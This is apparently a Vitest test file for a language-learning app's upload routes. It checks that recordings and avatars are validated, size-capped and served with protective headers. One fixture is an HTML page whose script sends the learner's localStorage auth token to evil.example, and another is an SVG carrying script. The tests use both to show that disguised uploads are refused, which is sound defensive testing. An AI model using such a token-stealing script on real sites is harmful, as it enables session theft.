// @vitest-environment node
import { beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { PCM_FORMAT, multipart, useTestServer, wavFile } from './testing.mjs'
import { pictureTypeOf, wavProblem } from './uploads.mjs'

const WAV = wavFile()
const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(40, 1)])
// The page of the attack: opened from the app's origin, it would read the learner's token.
const PAGE = Buffer.from('<!doctype html><script>fetch("https://evil.example/?t="+localStorage.getItem("lx:auth_token"))</script>')
const MB = 1024 * 1024

describe('what a recording is', () => {
  it.each([
    ['a recording as the app makes one', WAV, null],
    ['one with a list chunk before the audio', wavFile([['fmt ', PCM_FORMAT], ['LIST', Buffer.from('INFOx')], ['data', Buffer.alloc(10, 1)]]), null],
    ['an HTML page', PAGE, '不是 WAV 文件'],
    ['a RIFF file of another kind', Buffer.concat([Buffer.from('RIFF\x10\x00\x00\x00AVI '), Buffer.alloc(16)]), '不是 WAV 文件'],
    ['a header alone', wavFile([]), 'WAV 文件缺少格式信息'],
    ['a format of zero channels', wavFile([['fmt ', Buffer.alloc(16)], ['data', Buffer.alloc(10)]]), 'WAV 文件的格式信息无效'],
    ['no audio chunk', wavFile([['fmt ', PCM_FORMAT]]), 'WAV 文件没有录音数据'],
    ['an empty audio chunk', wavFile([['fmt ', PCM_FORMAT], ['data', Buffer.alloc(0)]]), 'WAV 文件没有录音数据'],
    ['audio cut short', wavFile([['fmt ', PCM_FORMAT], ['data', Buffer.alloc(10), 5000]]), 'WAV 文件不完整'],
    ['the format after the audio', wavFile([['data', Buffer.alloc(10)], ['fmt ', PCM_FORMAT]]), 'WAV 文件的格式信息应在录音数据之前'],
  ])('%s', (_name, data, problem) => {
    expect(wavProblem(data)).toBe(problem)
  })
})

describe('what a picture is', () => {
  it.each([
    ['a PNG', PNG, 'image/png'],
    ['a JPEG', Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(20)]), 'image/jpeg'],
    ['a GIF', Buffer.concat([Buffer.from('GIF89a'), Buffer.alloc(20)]), 'image/gif'],
    ['a WebP', Buffer.concat([Buffer.from('RIFF\x10\x00\x00\x00WEBPVP8 '), Buffer.alloc(20)]), 'image/webp'],
    ['an HTML page', PAGE, null],
    ['an SVG drawing (it may carry script)', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), null],
    ['a WAV recording', WAV, null],
    ['a PNG signature cut short', Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47]), Buffer.alloc(20)]), null],
  ])('%s', (_name, data, type) => {
    expect(pictureTypeOf(data)?.contentType ?? null).toBe(type)
  })
})

describe('every upload route', () => {
  const server = useTestServer()
  let app
  let state
  let token
  beforeAll(() => {
    app = server.app
    state = server.state
  })
  beforeEach(() => {
    state.reset()
    token = state.createSession(1).accessToken
  })

  const auth = () => ({ authorization: `Bearer ${token}` })
  const stored = () => state.practiceRecordings.size + state.speakingRecordings.size + state.avatars.size

  async function examUrl() {
    const entered = await app.inject({ method: 'POST', url: '/api/aes/exam/EX-2026-07/enter', payload: {}, headers: auth() })
    return `/api/aes/exam/EX-2026-07/submitSpeaking?attemptId=${entered.json().data.attemptId}&questionIds=ES-1`
  }
  const level = 'questionIds=LTQ-S21&questionIds=LTQ-S31&questionIds=LTQ-S41&catQuestionIds=SPEAKING_L2_Q1&catQuestionIds=SPEAKING_L3_Q1&catQuestionIds=SPEAKING_L4_Q1'

  // name, the upload address, its file field, a good file, its type, where the stored file is served
  const ROUTES = [
    ['practice speaking', async () => '/api/aes/practice/submitSpeaking?batchNo=2026W28-S&category=SPEAKING&questionId=PS-1', 'file', WAV, 'audio/wav', (data) => data.fileUrl, 1, 10],
    ['level-test speaking', async () => `/api/aes/initialTest/submitSpeaking?${level}&isSkipped=false&isSkipped=true&isSkipped=true`, 'files0', WAV, 'audio/wav', (data) => `/api/aes/speaking/recordings/${data.files[0].fileId}`, 3, 10],
    ['exam speaking', examUrl, 'files0', WAV, 'audio/wav', (data) => `/api/aes/speaking/recordings/${data[0].fileId}`, 20, 10],
    ['avatar', async () => '/api/system/user/profile/avatar', 'avatarFile', PNG, 'image/png', (data) => `/api${data.imgUrl}`, 1, 5],
  ]

  async function upload(url, files, headers = {}) {
    const body = multipart(files)
    const res = await app.inject({ method: 'POST', url, payload: body.payload, headers: { ...body.headers, ...auth(), ...headers } })
    return { status: res.statusCode, ...res.json() }
  }

  it.each(ROUTES)('%s keeps its kind whatever the uploader claims, and serves it inert', async (_name, address, field, good, type, servedAt) => {
    const res = await upload(await address(), [[field, good, 'text/html']])
    expect(res).toMatchObject({ status: 200, code: 200 })
    const served = await app.inject({ url: servedAt(res.data), headers: auth() })
    expect(served.statusCode).toBe(200)
    expect(served.rawPayload.equals(good)).toBe(true)
    expect(served.headers).toMatchObject({
      'content-type': type,
      'x-content-type-options': 'nosniff',
      'cross-origin-resource-policy': 'same-origin',
    })
    expect(served.headers['content-security-policy']).toBe("default-src 'none'; sandbox")
    expect(served.headers['content-disposition']).toMatch(/^attachment; filename="\w+\.(wav|png)"$/)
  })

  it.each(ROUTES)('%s refuses a page posing as its file', async (_name, address, field) => {
    for (const claimed of ['text/html', 'audio/wav', 'image/png']) {
      const res = await upload(await address(), [[field, PAGE, claimed]])
      expect(res).toMatchObject({ status: 400, code: 400 })
      expect(res.msg).toMatch(/无效：/)
    }
    expect(stored()).toBe(0)
  })

  it.each(ROUTES)('%s refuses more files than it takes, and a file over its cap', async (_name, address, field, good, _type, _servedAt, maxFiles, capMb) => {
    const numbered = /\d$/.test(field)
    const many = Array.from({ length: maxFiles + 1 }, (_, i) => [numbered ? `files${i}` : field, good])
    expect(await upload(await address(), many)).toMatchObject({ status: 400, code: 400, msg: expect.stringContaining(`一次最多上传 ${maxFiles} 个`) })

    const big = Buffer.concat([good, Buffer.alloc(capMb * MB)])
    expect(await upload(await address(), [[field, big]])).toMatchObject({ status: 413, code: 413, msg: expect.stringContaining(`不能超过 ${capMb}MB`) })
    expect(stored()).toBe(0)
  })

  it.each(ROUTES)('%s takes multipart bodies only', async (_name, address) => {
    const url = await address()
    for (const [type, payload] of [
      ['application/json', '{"file":"UklGRg=="}'],
      ['application/x-www-form-urlencoded', 'file=RIFF'],
      ['text/html', PAGE.toString()],
    ]) {
      const res = await app.inject({ method: 'POST', url, payload, headers: { ...auth(), 'content-type': type } })
      expect([res.statusCode, res.json().code]).toEqual([415, 415])
    }
    expect(stored()).toBe(0)
  })

  it('refuses a body past the route’s cap before reading it, with a worded message', async () => {
    const [, address, field] = ROUTES[0]
    const res = await upload(await address(), [[field, Buffer.alloc(11 * MB)], [field, Buffer.alloc(11 * MB)]])
    expect(res).toMatchObject({ status: 413, code: 413, msg: '上传内容过大：最多 1 个录音，每个不超过 10MB' })
  })
})
